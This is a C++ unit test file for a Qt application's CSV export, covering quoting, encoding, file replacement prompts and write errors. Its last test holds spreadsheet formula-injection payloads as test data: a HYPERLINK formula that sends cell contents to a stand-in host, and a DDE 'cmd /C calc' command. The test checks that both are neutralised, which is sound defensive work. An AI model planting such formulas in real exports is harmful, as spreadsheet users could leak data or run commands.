/*
 * Tests the CSV export of a grid model. CsvColumnsOfModel builds the column list from a model
 * minus the hidden column indices. ExportGridToCsv writes the header and rows with a given
 * separator and quote mode, and asks through AskByPrompt before it replaces a file. GridCsvTest
 * gives each test a temporary folder and a scripted prompt, whose recorded calls show whether the
 * user was asked or an error was shown. Further tests cover the order of replacing, a failing
 * write, a memory-table model, and text a spreadsheet would read as a formula.
 */
#include "base/CommonFunc.h"
#include "base/ui/Prompt.h"

#include <QFile>
#include <QStandardItemModel>
#include <QTemporaryDir>
#include <functional>
#include <gtest/gtest.h>

namespace {

// Returns empty bytes when the file cannot be opened, so a missing file compares like an empty
// one.
QByteArray ReadAll(const QString& name)
{
    QFile f(name);
    return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray();
}

// ASSERT_TRUE in a void helper only returns from this function; the calling test keeps running.
void WriteAll(const QString& name, const QByteArray& data)
{
    QFile f(name);
    ASSERT_TRUE(f.open(QIODevice::WriteOnly));
    f.write(data);
}

// Beleg | Betrag (0.00) | Kurs (0.000000) | intern | Kunde | Menge (no format) | Datum
std::unique_ptr<QStandardItemModel> DocumentModel(int rows)
{
    // Columns 1 and 2 carry a display format under DisplayFormatRole. The title of column 0 holds
    // a CR LF, which the export writes as a single blank.
    auto model = std::make_unique<QStandardItemModel>(rows, 7);
    const QStringList titles = {"Beleg\r\nNr", "Betrag", "Kurs", "intern", "Kunde", "Menge", "Datum"};
    for (int c = 0; c < titles.size(); ++c)
        model->setHeaderData(c, Qt::Horizontal, titles[c]);
    model->setHeaderData(1, Qt::Horizontal, "0.00", DisplayFormatRole);
    model->setHeaderData(2, Qt::Horizontal, "0.000000", DisplayFormatRole);
    for (int r = 0; r < rows; ++r) {
        model->setData(model->index(r, 0), QString("R-%1").arg(r + 1));
        model->setData(model->index(r, 1), 1234.5 + r);
        model->setData(model->index(r, 2), 1.1);
        model->setData(model->index(r, 3), "geheim");
        // Row 0's customer holds quotes and a euro sign, and the later rows hold Polish letters.
        // This exercises quote doubling and the code-page conversion.
        model->setData(model->index(r, 4), r == 0 ? QString("Müller \"Bau\" €") : QString("Łódź"));
        model->setData(model->index(r, 5), 2.5);
        model->setData(model->index(r, 6), "01.02.2021");
    }
    return model;
}

class GridCsvTest : public ::testing::Test
{
protected:
    QString File() const { return dir.filePath("liste.csv"); }
    QTemporaryDir dir;
    TScopedScriptedPrompt prompt;
};

}

TEST_F(GridCsvTest, WritesVisibleColumnsInWindows1252)
{
    auto model = DocumentModel(2);
    // Hiding column 3 leaves six columns, and the Betrag column takes its format from the header
    // role.
    const auto columns = CsvColumnsOfModel(*model, {3});
    ASSERT_EQ(columns.size(), 6);
    EXPECT_EQ(columns[1].DisplayFormat, "0.00");

    // Quote mode 0 quotes every field. The formatted amount gets a decimal comma, the unformatted
    // Menge keeps 2.5, and CR LF ends each line. No file existed before, so nobody is asked.
    ASSERT_TRUE(ExportGridToCsv(*model, columns, File(), false, ";", 0, &AskByPrompt));
    const QByteArray expected =
        "\"Beleg Nr\";\"Betrag\";\"Kurs\";\"Kunde\";\"Menge\";\"Datum\"\r\n"
        "\"R-1\";\"1234,50\";\"1,100000\";\"M\xFCller \"\"Bau\"\" \x80\";\"2.5\";\"01.02.2021\"\r\n"
        "\"R-2\";\"1235,50\";\"1,100000\";\"L\xF3\x64z\";\"2.5\";\"01.02.2021\"\r\n";
    EXPECT_EQ(ReadAll(File()), expected);
    EXPECT_TRUE(prompt->Calls().isEmpty());
}

TEST_F(GridCsvTest, QuoteModeTwoAndOtherSeparator)
{
    auto model = DocumentModel(1);
    // Mode 2 quotes only the customer field, because it contains quotes, and doubles those quotes.
    // The tab separator is written as given.
    ASSERT_TRUE(ExportGridToCsv(*model, CsvColumnsOfModel(*model, {2, 3, 5, 6}), File(), false, "\t", 2, &AskByPrompt));
    EXPECT_EQ(ReadAll(File()), QByteArray("Beleg Nr\tBetrag\tKunde\r\n"
                                          "R-1\t1234,50\t\"M\xFCller \"\"Bau\"\" \x80\"\r\n"));
}

TEST_F(GridCsvTest, PreviewStopsAfterSixRows)
{
    auto model = DocumentModel(10);
    const auto columns = CsvColumnsOfModel(*model, {1, 2, 3, 4, 5, 6});
    // With preview true, only the header and the first six of the ten rows are written. The full
    // export writes 1 header + 10 rows = 11 line ends.
    ASSERT_TRUE(ExportGridToCsv(*model, columns, File(), true, ";", 1, &AskByPrompt));
    EXPECT_EQ(ReadAll(File()), QByteArray("Beleg Nr\r\nR-1\r\nR-2\r\nR-3\r\nR-4\r\nR-5\r\nR-6\r\n"));
    ASSERT_TRUE(ExportGridToCsv(*model, columns, dir.filePath("all.csv"), false, ";", 1, &AskByPrompt));
    EXPECT_EQ(ReadAll(dir.filePath("all.csv")).count("\r\n"), 11);
}

TEST_F(GridCsvTest, AnExistingFileIsReplacedOnlyWhenTheUserAgrees)
{
    auto model = DocumentModel(1);
    const auto columns = CsvColumnsOfModel(*model, {1, 2, 3, 4, 5, 6});
    WriteAll(File(), "alt");
    prompt->Script({"Nein"});
    // Nein keeps the old content, and the export returns false.
    EXPECT_FALSE(ExportGridToCsv(*model, columns, File(), false, ";", 1, &AskByPrompt));
    EXPECT_EQ(ReadAll(File()), QByteArray("alt"));
    ASSERT_EQ(prompt->Calls().size(), 1);
    EXPECT_EQ(prompt->Calls()[0].Caption, "CSV_Export");
    EXPECT_EQ(prompt->Calls()[0].Text, "Die Datei existiert bereits!\nSoll Sie überschrieben werden?");
    EXPECT_EQ(prompt->Calls()[0].Buttons, (QStringList{"Ja", "Nein"}));

    prompt->Script({"Ja"});
    EXPECT_TRUE(ExportGridToCsv(*model, columns, File(), false, ";", 1, &AskByPrompt));
    EXPECT_EQ(ReadAll(File()), QByteArray("Beleg Nr\r\nR-1\r\n"));
}

namespace {
// A grid model that looks at the target file whenever a cell is read.
class TWatchingModel : public QStandardItemModel
{
public:
    TWatchingModel(int rows, int columns) : QStandardItemModel(rows, columns) {}
    // Every cell read runs watch, so the test can inspect the target file in the middle of the
    // export.
    QVariant data(const QModelIndex& index, int role) const override
    {
        if (watch)
            watch();
        return QStandardItemModel::data(index, role);
    }
    std::function<void()> watch;
};
}

TEST_F(GridCsvTest, TheOldFileStaysUntilTheNewOneIsComplete)
{
    TWatchingModel model(3, 1);
    model.setHeaderData(0, Qt::Horizontal, "Nr");
    for (int r = 0; r < 3; ++r)
        model.setData(model.index(r, 0), r);
    WriteAll(File(), "alt");
    int reads = 0;
    // While cells are being read, the target must still hold the old content. This shows the old
    // file is not overwritten while rows are still being produced.
    model.watch = [&] {
        ++reads;
        EXPECT_EQ(ReadAll(File()), QByteArray("alt"));
    };
    prompt->Script({"Ja"});
    ASSERT_TRUE(ExportGridToCsv(model, CsvColumnsOfModel(model), File(), false, ";", 1, &AskByPrompt));
    EXPECT_GT(reads, 0);
    model.watch = nullptr;
    EXPECT_EQ(ReadAll(File()), QByteArray("Nr\r\n0\r\n1\r\n2\r\n"));
}

TEST_F(GridCsvTest, AWriteErrorIsReported)
{
    auto model = DocumentModel(1);
    // A file stands where the folder would be made.
    {
        QFile blocker(dir.filePath("belegt"));
        ASSERT_TRUE(blocker.open(QIODevice::WriteOnly));
    }
    // The path runs through a plain file, so the target cannot be created. The export returns
    // false, leaves no file, and shows one error box.
    const QString target = dir.filePath("belegt/liste.csv");
    EXPECT_FALSE(ExportGridToCsv(*model, CsvColumnsOfModel(*model), target, false, ";", 0, &AskByPrompt));
    EXPECT_FALSE(QFile::exists(target));
    ASSERT_EQ(prompt->Calls().size(), 1);
    EXPECT_EQ(prompt->Calls()[0].Caption, "CSV_Export");
    EXPECT_EQ(prompt->Calls()[0].Type, TMsgDlgType::Error);
    EXPECT_TRUE(prompt->Calls()[0].Text.startsWith("Die Datei\n" + target + "\nkonnte nicht geschrieben werden"));
}

#include "base/MemTable.h"

TEST_F(GridCsvTest, MemoryTableGridWithNumbersAsTextAndBooleans)
{
    TMemTable table("Zahlungen");
    table.AddField("Name", TFieldType::String, 40);
    table.AddField("Betrag", TFieldType::Float);
    table.AddField("Aktiv", TFieldType::Boolean);
    table.Open();
    table.Append();
    table.SetValue("Name", "PayPal");
    table.SetValue("Betrag", 12.5);
    table.SetValue("Aktiv", true);
    table.Post();
    TMemTableModel model(&table);
    auto columns = CsvColumnsOfModel(model);
    ASSERT_EQ(columns.size(), 3);
    // A format set on the column after CsvColumnsOfModel is applied, so 12.5 becomes 12,500. A
    // boolean is written as True.
    columns[1].DisplayFormat = "0.000";
    ASSERT_TRUE(ExportGridToCsv(model, columns, File(), false, ";", 1, &AskByPrompt));
    EXPECT_EQ(ReadAll(File()), QByteArray("Name;Betrag;Aktiv\r\nPayPal;12,500;True\r\n"));
}

TEST_F(GridCsvTest, TextThatASpreadsheetWouldTakeAsAFormulaOpensAsText)
{
    const struct {
        QVariant Value;
        QByteArray Written;
    } cases[] = {
        {QString("=HYPERLINK(\"http://x.example/?\"&A1;\"Rechnung\")"), "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1;\"\"Rechnung\"\")\""},
        {QString("+49 30 123456"), "\"'+49 30 123456\""},
        {QString("-2+3+cmd|' /C calc'!A0"), "\"'-2+3+cmd|' /C calc'!A0\""},
        {QString("@SUM(1+1)"), "\"'@SUM(1+1)\""},
        {QString("\t=1+1"), "\"'\t=1+1\""},
        {QString("\r=1+1"), "\"'\r=1+1\""},
        {QString("-"), "\"'-\""},
        // numbers, and text that only holds a formula character later on
        {QString("-5,25"), "\"-5,25\""},
        {QString("+3"), "\"+3\""},
        {QString("-1.234,50"), "\"-1.234,50\""},
        {-1.5e-7, "\"-1.5e-07\""},
        {-42, "\"-42\""},
        {QString("A=1+1"), "\"A=1+1\""},
        {QString(" =1+1"), "\" =1+1\""},
        {QString("Müller GmbH"), "\"M\xFCller GmbH\""},
        {QString(), "\"\""},
    };
    // Text starting with =, +, -, @, a tab or a CR gets a leading apostrophe inside the quotes.
    // Numbers, text shaped like a signed number, and text whose formula character comes later are
    // written unchanged.
    for (const auto& c : cases) {
        QStandardItemModel model(1, 1);
        model.setHeaderData(0, Qt::Horizontal, "Firma");
        model.setData(model.index(0, 0), c.Value);
        // The file is removed before each case, so no replace question is asked.
        QFile::remove(File());
        ASSERT_TRUE(ExportGridToCsv(model, CsvColumnsOfModel(model), File(), false, ";", 0, &AskByPrompt));
        EXPECT_EQ(ReadAll(File()), "\"Firma\"\r\n" + c.Written + "\r\n") << c.Value.toString().toStdString();
    }

    // A column title is a cell as well (the debug window's titles come from the statement).
    QStandardItemModel model(1, 2);
    model.setHeaderData(0, Qt::Horizontal, "=1+1");
    model.setHeaderData(1, Qt::Horizontal, "Betrag");
    model.setData(model.index(0, 0), QString("=A1"));
    model.setData(model.index(0, 1), -3.5);
    auto columns = CsvColumnsOfModel(model);
    columns[1].DisplayFormat = "0.00";
    QFile::remove(File());
    ASSERT_TRUE(ExportGridToCsv(model, columns, File(), false, ";", 1, &AskByPrompt));
    // Quote mode 1 writes no quotes, yet the title and the text cell still get the apostrophe
    // while the negative number does not.
    EXPECT_EQ(ReadAll(File()), QByteArray("'=1+1;Betrag\r\n'=A1;-3,50\r\n"));
}
